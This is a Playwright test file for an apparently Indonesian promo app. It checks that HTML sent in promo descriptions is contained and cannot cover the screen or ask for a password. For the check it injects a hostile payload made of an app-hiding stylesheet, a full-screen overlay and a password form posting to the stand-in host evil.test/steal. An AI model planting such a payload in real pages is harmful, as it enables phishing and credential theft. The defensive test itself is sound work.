import type { Page } from '@playwright/test';
import { expect, standInUrl, test } from './fixtures';
import { signIn } from './member';

// A page of the stand-in, so that opening it never leaves this machine.
const TERMS = `${standInUrl}/__stand-in/health`;

// A promo description as a hijacked editor or a captive portal could send it: a stylesheet
// hiding the app, a full-screen layer and a password field asking the member to sign in again.
const HOSTILE =
  '<style>body * { visibility: hidden !important } .hostile { visibility: visible !important }</style>' +
  '<div class="hostile" style="position: fixed; inset: 0; z-index: 2147483647; background-color: red">' +
  'Sesi berakhir, masuk lagi</div>' +
  '<form action="https://evil.test/steal"><input type="password" aria-label="Kata sandi"><button>Masuk</button></form>' +
  `<p>Syarat <a href="${TERMS}">berlaku</a></p>`;

async function serveHostilePromos(page: Page) {
  await page.route('**/api/v1/promos/with-merchant/**', async (route) => {
    const response = await route.fetch();
    const body: unknown = await response.json();
    const rewrite = (value: unknown): void => {
      if (Array.isArray(value)) value.forEach(rewrite);
      else if (value !== null && typeof value === 'object') {
        const record = value as Record<string, unknown>;
        if (typeof record.keterangan === 'string') record.keterangan = HOSTILE;
        Object.values(record).forEach(rewrite);
      }
    };
    rewrite(body);
    await route.fulfill({ response, json: body });
  });
}

/** The element a tap at the centre of `name`'s button lands on is that button. */
async function expectTappable(page: Page, name: string) {
  const button = page.getByRole('button', { name, exact: true });
  await expect(button).toBeVisible();
  const hit = await button.evaluate((el) => {
    const box = el.getBoundingClientRect();
    const top = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
    return top !== null && el.contains(top);
  });
  expect(hit, `a tap on "${name}" reaches it`).toBe(true);
}

async function expectContained(page: Page) {
  await expect(page.getByText('Sesi berakhir, masuk lagi')).toBeVisible();
  // No field, form or stylesheet of the description anywhere on the page, shadow roots included.
  await expect(page.locator('form, input, textarea')).toHaveCount(0);
  await expect(page.getByRole('button', { name: 'Masuk', exact: true })).toHaveCount(0);
  await expectTappable(page, 'Kembali');
  await expectTappable(page, 'Pakai Promo');
  // The layer is drawn inside the description's own box, not over the screen.
  const layer = await page.getByText('Sesi berakhir, masuk lagi').boundingBox();
  const viewport = page.viewportSize()!;
  expect(layer!.height).toBeLessThan(viewport.height / 2);
  await expect(page.getByRole('heading', { name: 'Deskripsi' })).toBeVisible();
}

test.describe('service HTML inside the app', () => {
  test('a hostile promo description cannot draw over the promo pages nor ask for a password', async ({
    page,
    context,
  }) => {
    const errors: string[] = [];
    page.on('pageerror', (error) => errors.push(String(error)));
    await serveHostilePromos(page);
    await signIn(page);

    await page
      .getByRole('region', { name: 'Promo pilihan' })
      .getByRole('button', { name: 'Diskon Lebaran 30%' })
      .click();
    await expect(page).toHaveURL(/\/promo$/);
    await expectContained(page);
    await page.screenshot({ path: '/tmp/m/promo_hostile.png' });

    // A link in the description opens outside the app; the app stays where it was.
    const opened = context.waitForEvent('page');
    await page.getByRole('link', { name: 'berlaku' }).click();
    expect((await opened).url()).toBe(TERMS);
    await expect(page).toHaveURL(/\/promo$/);

    await page.goto('/promo/list');
    await page.getByRole('button', { name: 'Hari Member Korvi' }).click();
    await expect(page).toHaveURL(/\/promo\/info$/);
    await expectContained(page);
    expect(errors).toEqual([]);
  });
});
